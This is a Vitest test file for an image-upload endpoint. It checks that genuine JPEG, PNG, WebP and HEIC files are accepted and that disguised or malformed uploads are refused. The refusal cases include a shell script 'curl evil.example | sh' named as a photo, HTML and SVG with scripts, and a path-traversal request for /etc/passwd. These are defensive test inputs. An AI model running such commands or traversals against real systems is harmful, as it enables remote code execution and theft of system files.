import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startApp, type TestApp } from '../../test/backend_app';
import { encodePng } from '../../test/png';
import { ENGINES } from '../../test/postgres';
import { Paths } from '../context';
import { imageInfo } from './image_info';

let backend: TestApp;
function png(width: number, height: number): Buffer {
  return encodePng(width, height, new Uint8Array(width * height * 4));
}

/** A JPEG header as a camera writes it: JFIF segment, then the frame header with the size. */
function jpeg(width: number, height: number, frame = 0xc0): Buffer {
  const app0 = [0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00, 1, 1, 0, 0, 1, 0, 1, 0, 0];
  const sof = [0xff, frame, 0x00, 0x11, 8, height >> 8, height & 0xff, width >> 8, width & 0xff, 3];
  return Buffer.from([0xff, 0xd8, ...app0, ...sof, 1, 0x22, 0, 2, 0x11, 1, 3, 0x11, 1, 0xff, 0xd9]);
}

/** An ISO media box: size, type, content. */
function box(type: string, ...content: Buffer[]): Buffer {
  const body = Buffer.concat(content);
  const header = Buffer.alloc(8);
  header.writeUInt32BE(8 + body.length);
  header.write(type, 4, 'latin1');
  return Buffer.concat([header, body]);
}

/** A HEIC as a phone writes it: brands, then a tile's and the whole photo's size among the properties. */
function heic(width: number, height: number, brand = 'heic'): Buffer {
  const ispe = (w: number, h: number) => {
    const b = Buffer.alloc(12);
    b.writeUInt32BE(w, 4);
    b.writeUInt32BE(h, 8);
    return box('ispe', b);
  };
  const fullBox = Buffer.alloc(4);
  return Buffer.concat([
    box('ftyp', Buffer.from(`${brand}\0\0\0\0mif1${brand}`, 'latin1')),
    box(
      'meta',
      fullBox,
      box('hdlr', Buffer.alloc(24)),
      box('iprp', box('ipco', ispe(512, 512), ispe(width, height))),
    ),
    box('mdat', Buffer.alloc(16)),
  ]);
}

function gif(width: number, height: number): Buffer {
  const b = Buffer.alloc(13);
  b.write('GIF89a', 'latin1');
  b.writeUInt16LE(width, 6);
  b.writeUInt16LE(height, 8);
  return b;
}

function webp(width: number, height: number): Buffer {
  const b = Buffer.alloc(30);
  b.write('RIFF', 0, 'latin1');
  b.writeUInt32LE(22, 4);
  b.write('WEBPVP8X', 8, 'latin1');
  b.writeUInt32LE(10, 16);
  b.writeUIntLE(width - 1, 24, 3);
  b.writeUIntLE(height - 1, 27, 3);
  return b;
}

interface Part {
  name: string;
  bytes?: Buffer;
  fileName?: string;
  type?: string;
}

async function upload(...parts: Part[]) {
  const form = new FormData();
  for (const part of parts) {
    if (part.bytes === undefined) form.append(part.name, 'text');
    else
      form.append(
        part.name,
        new Blob([new Uint8Array(part.bytes)], { type: part.type ?? 'image/jpeg' }),
        part.fileName ?? 'a.jpg',
      );
  }
  const response = await fetch(backend.url + Paths.UPLOAD_IMAGE, { method: 'POST', body: form });
  expect(response.status).toBe(200);
  return (await response.json()) as { msg: { code: string; message: string }; data: unknown };
}

async function uploadRecord(fileName: string) {
  const answer = await fetch(`${backend.url}/__dev/records?fileName=${encodeURIComponent(fileName)}`);
  return (await answer.json()).uploads.at(-1);
}

describe.each(ENGINES)('with %s storage', (engine) => {
  beforeAll(async () => {
    backend = await startApp({ engine });
  });
  afterAll(() => backend.close());

  describe('image upload', () => {
    it.each<[string, Buffer, string, number, number]>([
      ['a baseline JPEG', jpeg(400, 300), 'image/jpeg', 400, 300],
      ['a progressive JPEG', jpeg(1200, 1600, 0xc2), 'image/jpeg', 1200, 1600],
      ['a PNG', png(3, 2), 'image/png', 3, 2],
      ['a WebP', webp(640, 480), 'image/webp', 640, 480],
      ['a HEIC', heic(4032, 3024), 'image/heic', 4032, 3024],
    ])(
      'stores %s under a name of its own and serves it',
      async (_name, bytes, contentType, width, height) => {
        const fileName = `/storage/emulated/0/DCIM/Camera/IMG_${width}x${height}.bin`;
        const answer = await upload({ name: 'imageFile', bytes, fileName, type: 'application/octet-stream' });
        expect(answer.msg.code).toBe('20000');
        const url = answer.data as string;
        expect(url).toMatch(new RegExp(`^${backend.url}/img/uploads/[0-9a-f-]{36}\\.\\w+$`));
        const served = await fetch(url);
        expect(served.headers.get('content-type')).toBe(contentType);
        expect(Buffer.from(await served.arrayBuffer()).equals(bytes)).toBe(true);
        const record = await uploadRecord(fileName);
        expect(record).toMatchObject({ fileName, url, contentType, size: bytes.length, width, height });
        expect(record.raw).toContain(
          `Content-Disposition: form-data; name="imageFile"; filename="${fileName}"`,
        );
        expect(record.raw).toContain(`[${bytes.length} bytes]`);
      },
    );

    it.each<[string, Part[], string, string]>([
      [
        'text named like a photo',
        [{ name: 'imageFile', bytes: Buffer.from('not a picture'), fileName: 'a.jpg' }],
        '40003',
        'JPEG',
      ],
      ...(
        [
          ['a shell script', Buffer.from('#!/bin/sh\ncurl evil.example | sh\n'), 'photo.jpg'],
          ['a page with a script', Buffer.from('<html><script>alert(1)</script></html>'), 'photo.png'],
          [
            'an SVG with a script',
            Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script/></svg>'),
            'a.webp',
          ],
          ['a GIF', gif(16, 9), 'a.gif'],
          ['an AVIF, which is HEIF but not HEIC', heic(64, 64, 'avif'), 'a.heic'],
        ] as const
      ).map(([what, bytes, fileName]): [string, Part[], string, string] => [
        `${what} named ${fileName}`,
        [{ name: 'imageFile', bytes, fileName, type: 'image/jpeg' }],
        '40003',
        '只能上传 JPEG、PNG、WebP 或 HEIC 图片',
      ]),
      ['an empty file', [{ name: 'imageFile', bytes: Buffer.alloc(0) }], '40003', '为空'],
      [
        'a JPEG cut before its size',
        [{ name: 'imageFile', bytes: jpeg(10, 10).subarray(0, 12) }],
        '40003',
        'JPEG',
      ],
      ['a part of another name', [{ name: 'file', bytes: png(1, 1) }], '40000', 'imageFile'],
      [
        'two images',
        [
          { name: 'imageFile', bytes: png(1, 1) },
          { name: 'imageFile', bytes: png(1, 1) },
        ],
        '40000',
        '一张',
      ],
      [
        'a text field beside the image',
        [{ name: 'imageFile', bytes: png(1, 1) }, { name: 'loginName' }],
        '40000',
        '一张',
      ],
      ['no file at all', [{ name: 'loginName' }], '40000', 'imageFile'],
    ])('refuses %s', async (_name, parts, code, message) => {
      const answer = await upload(...parts);
      expect(answer.msg).toEqual({ code, message: expect.stringContaining(message) });
    });

    it('refuses an image over 10 MB with a message', async () => {
      const big = Buffer.concat([png(1, 1), Buffer.alloc(10 * 1024 * 1024)]);
      const answer = await upload({ name: 'imageFile', bytes: big });
      expect(answer.msg).toEqual({ code: '41300', message: '图片不能超过 10 MB' });
    });

    it('takes the size limit from its setting', async () => {
      const small = await startApp({ engine, uploadMaxBytes: 1024 * 1024 });
      try {
        const send = async (bytes: Buffer) => {
          const form = new FormData();
          form.append('imageFile', new Blob([new Uint8Array(bytes)]), 'a.png');
          return (await (await fetch(small.url + Paths.UPLOAD_IMAGE, { method: 'POST', body: form })).json())
            .msg;
        };
        const image = png(1, 1);
        const fits = Buffer.concat([image, Buffer.alloc(1024 * 1024 - image.length)]);
        expect((await send(fits)).code).toBe('20000');
        expect(await send(Buffer.concat([fits, Buffer.alloc(1)]))).toEqual({
          code: '41300',
          message: '图片不能超过 1 MB',
        });
      } finally {
        await small.close();
      }
    });

    it('refuses a JSON body in the envelope', async () => {
      const answer = await backend.post(Paths.UPLOAD_IMAGE, { loginName: 'x' });
      expect(answer.msg.code).toBe('40000');
    });
  });

  describe('served images', () => {
    it.each([
      ['/img/20200713/rig.png', 48, 48],
      ['/img/20200713/upload.png', 192, 192],
    ])('serves the icon %s as a PNG drawn for 3x screens', async (path, width, height) => {
      const response = await fetch(backend.url + path);
      expect(response.headers.get('content-type')).toBe('image/png');
      expect(imageInfo(Buffer.from(await response.arrayBuffer()))).toMatchObject({ width, height });
    });

    it.each(['/img/uploads/..%2F..%2Fetc%2Fpasswd', '/img/uploads/00000000-0000-0000-0000-000000000000.png'])(
      'answers 404 for %s',
      async (path) => {
        expect((await fetch(backend.url + path)).status).toBe(404);
      },
    );
  });
});
